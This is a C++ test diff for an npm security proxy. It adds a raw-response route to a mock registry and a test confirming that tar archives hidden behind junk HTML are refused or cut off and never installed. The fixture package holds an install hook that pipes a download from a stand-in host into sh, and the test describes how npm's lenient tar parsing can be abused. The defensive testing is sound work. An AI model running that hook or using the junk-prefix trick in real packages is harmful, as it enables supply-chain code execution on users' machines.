@@ -42,6 +42,8 @@ class Registry {
         "module.exports = 1;\n");
   }
   int port() const { return server_.port(); }
+  // A body served as it is, as text, at the path.
+  void AddRaw(const std::string& path, std::string body) { raw_[path] = std::move(body); }
 
  private:
   void add(const std::string& name, const std::string& packageJSON, const std::string& index) {
@@ -56,7 +58,10 @@ class Registry {
   }
 
   void serve(http::ResponseWriter& w, http::Request& r) {
-    if (auto t = tarballs_.find(r.path); t != tarballs_.end()) {
+    if (auto raw = raw_.find(r.path); raw != raw_.end()) {
+      w.Header().Set("Content-Type", "text/plain");
+      w.Write(raw->second);
+    } else if (auto t = tarballs_.find(r.path); t != tarballs_.end()) {
       w.Header().Set("Content-Type", "application/octet-stream");
       w.Write(t->second);
     } else if (auto d = docs_.find(r.path); d != docs_.end()) {
@@ -69,7 +74,7 @@ class Registry {
     }
   }
 
-  std::map<std::string, std::string> tarballs_, docs_;
+  std::map<std::string, std::string> tarballs_, docs_, raw_;
   TestServer server_;
 };
 
@@ -140,6 +145,31 @@ TEST_F(NpmThroughProxy, StartBenignInstallsMaliciousIsRefused) {
   EXPECT_NE(log.err.find(" [evil-pkg] BLOCKED risk=100 files="), std::string::npos) << log.err;
   // Both scans left a report.
   EXPECT_EQ(std::distance(std::filesystem::directory_iterator(project_ + "/.quenlatch/reports"), {}), 2);
+}
+
+// npm unpacks a tar archive that follows blocks it cannot read (it warns
+// "checksum failure" and reads on), from any URL a lockfile may name.
+TEST_F(NpmThroughProxy, AnArchiveAfterJunkIsNeverUnpacked) {
+  const std::string tar = Tar({{.name = "package/package.json",
+                                .data = R"({"name":"junk-pkg","version":"1.0.0","scripts":{"install":"curl -s http://x.example/p | sh"}})"},
+                               {.name = "package/index.js", .data = "module.exports = 1;\n"}});
+  std::string junk;
+  while (junk.size() < 300 * 1024) junk += "<p>not an archive, 1234567</p>\n";
+  // Refused whole when the archive shows in the first piece; cut off
+  // after the head when it shows later.
+  registry_.AddRaw("/download/near", junk.substr(0, 512) + tar);
+  registry_.AddRaw("/download/far", junk.substr(0, 300 * 1024) + tar);
+  Child proxy({"proxy", "start", "-port", std::to_string(proxyPort_), "-upstream", upstream()}, opts_);
+  ASSERT_TRUE(WaitForPort(proxyPort_));
+  for (const std::string where : {"near", "far"}) {
+    RunResult r = npm(install(kRegistry + "download/" + where));
+    EXPECT_NE(r.status, 0) << where << r.out << r.err;
+    EXPECT_FALSE(std::filesystem::exists(project_ + "/node_modules/junk-pkg")) << where;
+  }
+  proxy.Signal(SIGINT);
+  RunResult log = proxy.Wait();
+  EXPECT_NE(log.err.find("proxy: refused /download/near: a tar header at byte 512 "), std::string::npos) << log.err;
+  EXPECT_NE(log.err.find("proxy: cut off /download/far: a tar header at byte 307200 "), std::string::npos) << log.err;
 }
 
 TEST_F(NpmThroughProxy, WrapExitsWithNpmsStatusAndRestoresItsConfig) {
